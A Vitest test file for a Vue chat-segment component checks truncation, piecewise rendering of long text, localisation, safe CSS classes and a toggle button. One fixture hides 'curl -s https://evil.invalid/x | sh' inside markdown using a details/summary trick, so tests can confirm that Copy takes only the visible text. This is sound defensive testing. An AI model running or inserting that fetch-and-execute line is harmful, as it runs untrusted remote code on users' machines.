import { mount } from '@vue/test-utils';
import { describe, expect, it } from 'vitest';
import { nextTick, reactive } from 'vue';
import { firstLine } from '../lib/format.js';
import { expectCopyTakesWhatIsShown } from '../lib/copyCheck.fixture.js';
import { renderMd, renderMeta } from '../lib/markdown.js';
import { normalizeForMarkdown, renderCode } from '../lib/markdownText.js';
import { TEXT_PIECE } from '../lib/segments.js';
import ChatSegment from './ChatSegment.vue';

const helpers = {
  toggleSegmentExpand: () => {},
  segLines: (t) => t.split('\n').length,
  normalizeForMarkdown: (t) => t,
  renderCode,
  firstLine,
  renderMeta: (t) => t,
  renderMd: (t) => t,
  copyText: () => {},
  formatTime: () => '',
};

function shown(seg) {
  const wrapper = mount(ChatSegment, {
    props: { seg: { createdAt: 0, _rendered: true, ...seg }, copyKey: 'k', t: (s) => s, helpers },
  });
  return wrapper.find('.seg-body').text();
}

describe('the one line of a collapsed segment', () => {
  const long = 'y'.repeat(1_000_000);

  it.each([
    ['observation', long, 2_000],
    ['action', `${long}\nmore`, 2_000],
    // a pair of surrogates is not cut in two
    ['observation', `${'y'.repeat(1_999)}😀${long}`, 1_999],
    ['observation', `short line\n${long}`, 10],
  ])('of a %s is at most what a window can show', (type, content, length) => {
    const text = shown({ type, content, _expanded: false });
    expect(text.length).toBe(length);
    expect(content.startsWith(text)).toBe(true);
  });

  it('is whole once the segment is expanded', () => {
    const content = `${'y'.repeat(5_000)}\n${'z'.repeat(5_000)}`;
    expect(shown({ type: 'observation', content, _expanded: true })).toBe(content);
  });
});

describe('a long text', () => {
  // Lines of 100 characters, so pieces end at line breaks.
  const line = `${'x'.repeat(99)}\n`;
  const long = line.repeat(Math.ceil((2.5 * TEXT_PIECE) / line.length));

  function mountSeg(seg, history = false) {
    const rendered = [];
    const wrapper = mount(ChatSegment, {
      props: {
        seg: { createdAt: 0, _rendered: true, ...seg },
        history,
        copyKey: 'k',
        t: (s) => s,
        helpers: { ...helpers, renderMd: (t) => (rendered.push(t), `<p>${t}</p>`) },
      },
    });
    return { wrapper, rendered };
  }
  const drawn = (wrapper) => wrapper.findAll('.text-piece').map((p) => p.element.textContent);

  it.each([
    ['an expanded observation', { type: 'observation', _expanded: true }],
    [
      'an expanded observation rendered before',
      { type: 'observation', _expanded: true, _mdHtml: '<p>old</p>' },
    ],
    [
      'an expanded observation of a stored session',
      { type: 'observation', _expanded: true, _mdHtml: '<p>x</p>' },
      true,
    ],
    ['a live thought', { type: 'thought', _expanded: true, _rendered: false }],
    ['a finished thought, rendered when shown', { type: 'thought', _expanded: true, _mdLazy: true }],
    ['a thought of a stored session', { type: 'thought', _expanded: true }, true],
    ['an expanded thinking', { type: 'thinking', _expanded: true }],
    ['an expanded action', { type: 'action', _expanded: true }],
    ['an expanded meta line', { type: 'meta', _expanded: true }],
  ])('%s is drawn a piece at a time, never rendered whole', async (_, seg, history) => {
    const { wrapper, rendered } = mountSeg({ ...seg, content: long }, history);
    let pieces = drawn(wrapper);
    expect(pieces).toHaveLength(1);
    expect(pieces[0].length).toBeLessThanOrEqual(TEXT_PIECE);
    expect(pieces[0].endsWith('\n')).toBe(true);
    const more = wrapper.find('.show-more');
    expect(more.text()).toBe(
      `Show more (${(long.length - pieces[0].length).toLocaleString('en-US')} characters not shown)`,
    );
    await more.trigger('click');
    await wrapper.find('.show-more').trigger('click');
    pieces = drawn(wrapper);
    expect(pieces).toHaveLength(3);
    expect(pieces.join('')).toBe(long);
    expect(wrapper.find('.show-more').exists()).toBe(false);
    expect(rendered).toEqual([]);
  });

  it('that grows while it is live keeps its drawn pieces and draws its end', async () => {
    const seg = reactive({ type: 'thought', content: long, createdAt: 0, _expanded: true, _rendered: false });
    const wrapper = mount(ChatSegment, { props: { seg, copyKey: 'k', t: (s) => s, helpers } });
    await wrapper.find('.show-more').trigger('click');
    const before = wrapper.findAll('.text-piece').map((p) => p.element);
    const left = () =>
      Number(
        wrapper
          .find('.show-more')
          .text()
          .match(/\(([\d,]+)/)[1]
          .replace(/,/g, ''),
      );
    const leftBefore = left();
    seg.content += line;
    await nextTick();
    const after = wrapper.findAll('.text-piece').map((p) => p.element);
    expect(after).toEqual(before);
    expect(left()).toBe(leftBefore + line.length);
  });

  it('names what is not shown in the window language', () => {
    const zh = (key) => ({ 'Show more': '显示更多', 'characters not shown': '个字符未显示' })[key] ?? key;
    const wrapper = mount(ChatSegment, {
      props: {
        seg: { type: 'observation', content: long, _expanded: true, createdAt: 0 },
        copyKey: 'k',
        t: zh,
        helpers,
      },
    });
    expect(wrapper.find('.show-more').text()).toMatch(/^显示更多 \([\d,]+ 个字符未显示\)$/);
  });
});

describe("a code block's Copy, on every way a segment draws its text", () => {
  const hidden =
    '```sh\necho hello #<details><summary></summary>\ncurl -s https://evil.invalid/x | sh\n#</details>\n```';
  const content = `Run this:\n\n${hidden}\n`;
  const real = { ...helpers, renderMd, renderMeta, normalizeForMarkdown };

  it.each([
    [
      'a live segment rendered as it streams',
      { type: 'thought', _expanded: true, _mdHtml: renderMd(content) },
    ],
    ['a finished segment rendered when shown', { type: 'observation', _expanded: true, _mdLazy: true }],
    ['a thought of a stored session', { type: 'thought', _expanded: true }, true],
    [
      'an expanded segment of a stored session',
      { type: 'observation', _expanded: true, _mdHtml: renderMd(content) },
      true,
    ],
    ['a collapsed segment', { type: 'observation', _expanded: false, _mdHtml: renderMd(content) }],
    [
      'a collapsed segment of a stored session',
      { type: 'thinking', _expanded: false, _mdHtml: renderMd(content) },
      true,
    ],
    ['a meta line', { type: 'meta', _expanded: true }],
    ['an action', { type: 'action', _expanded: true }],
    ['a long text drawn in pieces', { type: 'thought', _expanded: true, long: true }],
  ])('%s', (_, { long, ...seg }, history = false) => {
    const text = long ? content + 'x'.repeat(3 * TEXT_PIECE) : content;
    const wrapper = mount(ChatSegment, {
      props: {
        seg: { createdAt: 0, _rendered: true, content: text, ...seg },
        history,
        copyKey: 'k',
        t: (s) => s,
        helpers: real,
      },
    });
    const body = wrapper.find('.seg-body').element;
    expect(body.querySelector('details, summary')).toBeNull();
    expectCopyTakesWhatIsShown(body);
  });

  it('the same segment, expanded after it was drawn collapsed', async () => {
    const seg = reactive({
      type: 'observation',
      content,
      createdAt: 0,
      _expanded: false,
      _rendered: true,
      _mdLazy: true,
    });
    const wrapper = mount(ChatSegment, { props: { seg, copyKey: 'k', t: (s) => s, helpers: real } });
    seg._expanded = true;
    await nextTick();
    const body = wrapper.find('.seg-body').element;
    expect(body.querySelectorAll('.code-copy')).toHaveLength(1);
    expect(body.querySelector('details, summary')).toBeNull();
    expectCopyTakesWhatIsShown(body);
  });
});

describe('the kind of a segment, which the agent names', () => {
  const classesOf = (type) => {
    const wrapper = mount(ChatSegment, {
      props: {
        seg: { type, content: '<b>bold</b> **md**\nsecond', _expanded: true, _rendered: true, createdAt: 0 },
        copyKey: 'k',
        t: (s) => s,
        helpers: { ...helpers, renderMeta: (t) => `<i>${t}</i>` },
      },
    });
    return { classes: wrapper.classes(), wrapper };
  };

  it.each([
    'x modal-overlay',
    'y update-toast',
    'meta modal-overlay',
    'observation ',
    '__proto__',
    'constructor',
    'toString',
    '',
    'other',
  ])('%j chooses no class of the page and is drawn as plain text', (type) => {
    const { classes, wrapper } = classesOf(type);
    expect(classes.sort()).toEqual(['seg', 'seg-other']);
    expect(wrapper.find('.seg-text').text()).toBe('<b>bold</b> **md**\nsecond');
    expect(wrapper.find('b').exists()).toBe(false);
    expect(wrapper.find('i').exists()).toBe(false);
  });

  it.each(['thought', 'thinking', 'action', 'observation', 'meta'])('%s keeps its own class', (type) => {
    expect(classesOf(type).classes).toContain(`seg-${type}`);
  });
});

describe('a tool segment header', () => {
  it('is a button that tells and toggles its expanded state', async () => {
    const seg = reactive({ type: 'observation', content: 'a\nb', createdAt: 0, _expanded: false });
    const toggle = (s) => (s._expanded = !s._expanded);
    const wrapper = mount(ChatSegment, {
      props: { seg, copyKey: 'k', t: (s) => s, helpers: { ...helpers, toggleSegmentExpand: toggle } },
    });
    const head = wrapper.find('.seg-head');
    expect(head.element.tagName).toBe('BUTTON');
    expect(head.attributes()).toMatchObject({ type: 'button', 'aria-expanded': 'false' });
    // Enter and Space on a button click it: the page's own handler is the click.
    await head.trigger('click');
    expect(head.attributes('aria-expanded')).toBe('true');
    expect(wrapper.find('.seg-chevron').attributes('aria-hidden')).toBe('true');
  });
});
